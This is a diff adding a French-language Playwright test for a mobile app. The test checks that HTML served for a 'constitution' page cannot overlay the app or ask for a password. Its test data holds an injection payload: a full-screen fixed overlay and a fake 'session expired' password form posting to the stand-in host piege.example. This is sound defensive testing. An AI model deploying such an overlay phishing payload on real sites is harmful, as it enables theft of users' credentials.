@@ -248,6 +248,41 @@ test('le HTML de la constitution ne peut lancer aucun script', async ({ page }) 
   expect(await page.evaluate(() => (window as unknown as { __piege?: string }).__piege)).toBeUndefined();
 });
 
+test('le HTML de la constitution ne peut rien poser sur l’application ni demander un mot de passe', async ({ page }) => {
+  const piege = [
+    '<h2>Article 1</h2><p style="color: #b3352c; font-weight: bold; text-align: center">Le comité se réunit chaque mois.</p>',
+    '<style>.const-html { position: fixed; inset: 0; z-index: 99999; background: #fff }</style>',
+    '<div class="ion-page" style="position: fixed; inset: 0; z-index: 99999; background: #fff">',
+    '<form action="https://piege.example/vol"><p>Session expirée. Entrez votre mot de passe.</p>',
+    '<input type="password" name="mdp"><button>Valider</button></form></div>',
+    '<dialog open><input name="courriel"></dialog>',
+    '<ol><li>Un</li><li>Deux</li></ol><table><tr><td>A</td><td>B</td></tr></table><p>Fin.</p>',
+  ].join('\n');
+  await page.route((u) => u.pathname === '/api_constitution.asp', (r) => r.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ detail: piege }) }));
+  await passerSplash(page);
+  await page.getByRole('button', { name: 'Continuer sans connexion' }).click();
+  await ouvrirEntreeMenu(page, 'Constitution');
+  const contenu = pageVisible(page);
+  await expect(contenu.getByText('Fin.')).toBeVisible();
+  const html = contenu.locator('.const-html');
+  await expect(html.locator('input, form, button, select, textarea, dialog, style')).toHaveCount(0);
+  // Nothing inside the document is taken out of its flow.
+  const sortis = await html.locator('*').evaluateAll((els) =>
+    els.filter((e) => !['static', 'relative'].includes(getComputedStyle(e).position)).map((e) => e.tagName.toLowerCase()),
+  );
+  expect(sortis).toEqual([]);
+  expect(await html.evaluate((e) => getComputedStyle(e).position)).toBe('static');
+  // The document's own text and looks stay.
+  await expect(html.getByRole('heading', { name: 'Article 1' })).toBeVisible();
+  await expect(html.getByText('Le comité se réunit chaque mois.')).toHaveCSS('color', 'rgb(179, 53, 44)');
+  await expect(html.locator('li')).toHaveCount(2);
+  await expect(html.locator('td')).toHaveCount(2);
+  await page.screenshot({ path: '/tmp/shots/constitution_piege.png' });
+  // The app's own bar is still within reach.
+  await contenu.locator('ion-back-button').click();
+  await expect(page.locator('.corps-accueil-element[data-bloc="lanceur"]')).toBeVisible();
+});
+
 test('les versions publiées ne parlent qu’en HTTPS', () => {
   const manifeste = readFileSync('android/app/src/main/AndroidManifest.xml', 'utf8');
   expect(manifeste).toMatch(/android:usesCleartextTraffic="false"/);
